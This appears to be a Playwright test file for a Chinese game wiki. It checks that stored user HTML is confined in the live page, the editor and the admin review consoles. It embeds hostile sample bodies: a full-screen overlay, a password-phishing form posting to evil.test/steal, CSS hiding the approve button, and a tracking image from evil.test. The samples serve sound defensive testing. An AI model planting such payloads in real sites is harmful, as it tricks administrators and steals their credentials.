// A stored body written to cover the screen (a fixed, topmost block, or the site's own full-window
// dialog class) and to fish for a password (a form with a password field) stays inside its region
// wherever it is rendered: the live page, the page editor's preview and both columns of the review
// console, the article review dialog and the published article, a faction guide and the guide
// console; each console's approve button stays the element under its own centre.
import type { Locator, Page } from '@playwright/test';
import { test, expect } from './fixtures.ts';
import { createAccount, serviceClient } from './backend.ts';
import { signInVia } from './community-kit.ts';
import { clearSection, restSubmission, setSection } from './guides-kit.ts';

const SLUG = 'maps/lingjiu';
const HOSTILE =
  '<div class="cm-modal" data-t="cover" style="position:fixed;inset:0;z-index:2147483647;background:#fff;color:#c00;font-size:48px;transform:scale(3)">请先重新登录</div>' +
  '<form action="https://evil.test/steal"><input type="password" name="pw" placeholder="管理员密码"><button>确认</button></form>' +
  '<style>.page-title, #ap-approve { display: none !important; }</style>' +
  '<p data-t="kept" style="color: rgb(200, 0, 0); font-weight: 700; text-align: center">正文照常显示</p>';

async function seedHostileRow(): Promise<string> {
  const db = serviceClient();
  await clearRow();
  const { data, error } = await db
    .from('pages')
    .insert({ slug: SLUG, title: '灵鹫宫', category: '地图', content_html: HOSTILE })
    .select('id')
    .single();
  if (error) throw new Error(`[e2e] seeding ${SLUG}: ${error.message}`);
  return String(data.id);
}

async function clearRow(): Promise<void> {
  const db = serviceClient();
  const { data } = await db.from('pages').select('id').eq('slug', SLUG);
  for (const r of data ?? []) await db.from('page_edits').delete().eq('page_id', r.id);
  await db.from('pages').delete().eq('slug', SLUG);
}

/** The hostile body inside `region`: no form left, no lifted block, harmless formatting kept. */
async function expectConfined(region: Locator): Promise<void> {
  await expect(region.locator('[data-t="kept"]')).toHaveText('正文照常显示');
  await expect(region.locator('[data-t="kept"]')).toHaveCSS('color', 'rgb(200, 0, 0)');
  await expect(region.locator('[data-t="kept"]')).toHaveCSS('text-align', 'center');
  await expect(region.locator('form, input, button, select, textarea, style')).toHaveCount(0);
  await expectCoverConfined(region);
}

/** The covering block of a body inside `region`: no site class, not lifted, within the region's box. */
async function expectCoverConfined(region: Locator): Promise<void> {
  const cover = region.locator('[data-t="cover"]');
  await expect(cover).not.toHaveClass(/cm-modal/);
  await expect(cover).toHaveCSS('position', 'static');
  await expect(cover).toHaveCSS('transform', 'none');
  const inside = await region.evaluate((el) => {
    const r = el.getBoundingClientRect();
    const c = el.querySelector('[data-t="cover"]')!.getBoundingClientRect();
    return c.left >= r.left - 1 && c.right <= r.right + 1 && c.top >= r.top - 1 && c.bottom <= r.bottom + 1;
  });
  expect(inside).toBe(true);
}

/** What the pointer would hit at the centre of `target`. */
async function hitsItself(page: Page, target: Locator): Promise<boolean> {
  await target.scrollIntoViewIfNeeded();
  const handle = await target.elementHandle();
  return page.evaluate((el) => {
    const r = el!.getBoundingClientRect();
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return !!hit && (hit === el || el!.contains(hit));
  }, handle);
}

test.describe.configure({ mode: 'serial' });

test('a hostile body stays inside the live region, the editor and both review columns', async ({ page, browser }) => {
  test.setTimeout(150_000);
  const pageId = await seedHostileRow();
  try {
    // The live page.
    await page.goto('/maps/lingjiu.html');
    await expect(page.locator('h1.page-title')).toHaveText('灵鹫宫');
    const region = page.locator('.article-body');
    await expectConfined(region);
    await expect(page.locator('input[type="password"]')).toHaveCount(0);
    expect(await hitsItself(page, page.locator('h1.page-title'))).toBe(true);
    expect(await hitsItself(page, page.locator('.page-edit-action a'))).toBe(true);

    // The editor, in its editing and preview views.
    const player = await createAccount();
    await signInVia(page, player, 'page-edit.html?slug=' + encodeURIComponent(SLUG));
    await expect(page.locator('#pe-editor-wrap')).toBeVisible();
    await expectConfined(page.locator('#pe-editor'));
    await page.click('.pe-view-btn[data-view="preview"]');
    await expectConfined(page.locator('#pe-preview'));
    expect(await hitsItself(page, page.locator('#pe-submit'))).toBe(true);

    // The player sends the same body straight through REST, past the editor.
    const { data: edit, error } = await player.client
      .from('page_edits')
      .insert({
        page_id: pageId,
        editor_id: player.userId,
        title: '灵鹫宫（改）',
        content_html: HOSTILE,
        note: '',
        status: 'pending',
      })
      .select('id')
      .single();
    expect(error).toBeNull();

    // The review console: both columns confined, approve and reject reachable.
    const admin = await createAccount({ admin: true });
    const ctx = await browser.newContext();
    const review = await ctx.newPage();
    try {
      await signInVia(review, admin, 'admin-pages.html?open=' + encodeURIComponent(String(edit!.id)));
      // Other tests' pending edits are in the same console's list; with a long one it takes a while.
      await expect(review.locator('#ap-modal')).toBeVisible({ timeout: 20_000 });
      await expectConfined(review.locator('#ap-proposed'));
      await expectConfined(review.locator('#ap-current'));
      await expect(review.locator('#ap-approve')).toBeVisible();
      expect(await hitsItself(review, review.locator('#ap-approve'))).toBe(true);
      expect(await hitsItself(review, review.locator('#ap-reject'))).toBe(true);
      await expect(review.locator('input[type="password"]')).toHaveCount(0);
    } finally {
      await ctx.close();
    }
  } finally {
    await clearRow();
  }
});

// Markdown keeps raw HTML, so an article or a guide can carry the same block.
const COVER_MD =
  '<div class="cm-modal" data-t="cover">全屏遮罩</div>\n\n正文第一段\n\n![](https://evil.test/beacon.png)';
const GIF = Buffer.from('R0lGODlhAQABAAAAACw=', 'base64');

test('an article and a faction guide with the full-window class stay in their boxes', async ({ page, browser }) => {
  test.setTimeout(120_000);
  const faction = 'xingxiu';
  const title = '扩展攻略';
  await clearSection(faction, title);
  const author = await createAccount();
  const admin = await createAccount({ admin: true });
  const { data: art, error } = await author.client
    .from('articles')
    .insert({ title: '遮罩投稿', content: COVER_MD, category: '其他', status: 'pending' })
    .select('id')
    .single();
  expect(error).toBeNull();
  const ctx = await browser.newContext();
  // The consoles load no image from elsewhere: the submitter would learn who reviewed, and when.
  const beacons: string[] = [];
  await ctx.route('https://evil.test/**', (route) => {
    beacons.push(route.request().url());
    return route.fulfill({ contentType: 'image/gif', body: GIF });
  });
  await page.route('https://evil.test/**', (route) => route.fulfill({ contentType: 'image/gif', body: GIF }));
  const review = await ctx.newPage();
  try {
    // The article review dialog: the body stays in it, approve is the element under its centre.
    await signInVia(review, admin, 'admin.html');
    await review
      .locator(`[data-view="${String(art!.id)}"]`)
      .first()
      .click();
    await expect(review.locator('#cm-modal')).toBeVisible();
    await expectCoverConfined(review.locator('#cm-modal-body'));
    expect(await hitsItself(review, review.locator('#cm-approve'))).toBe(true);
    expect(await hitsItself(review, review.locator('#cm-reject'))).toBe(true);
    await review.click('#cm-approve');
    await expect(review.locator('#cm-modal')).toBeHidden();

    // The published article page.
    await page.goto(`/article.html?id=${String(art!.id)}`);
    await expect(page.locator('#cm-title')).toHaveText('遮罩投稿');
    await expectCoverConfined(page.locator('#cm-body'));
    expect(await hitsItself(page, page.locator('#cm-title'))).toBe(true);

    // A faction guide on its page, and a proposal for it in the guide console.
    await setSection(faction, title, COVER_MD);
    await page.goto(`/menpai/${faction}.html`);
    const block = page.locator(`.mp-guide-block[data-guide-title="${title}"]`);
    await expectCoverConfined(block.locator('[data-guide-content]'));
    // The faction page is still drawing its other sections around it for a moment.
    await expect.poll(() => hitsItself(page, block.locator('.mp-guide-edit'))).toBe(true);
    const sub = await restSubmission(author, faction, title, COVER_MD);
    await review.goto(`/admin-guides.html?open=${sub}`);
    await expect(review.locator('#ag-modal')).toBeVisible();
    await expectCoverConfined(review.locator('#ag-proposed'));
    await expectCoverConfined(review.locator('#ag-current'));
    expect(await hitsItself(review, review.locator('#ag-approve'))).toBe(true);
    expect(beacons).toEqual([]);
  } finally {
    await ctx.close();
    await clearSection(faction, title);
    await serviceClient().from('articles').delete().eq('id', art!.id);
  }
});
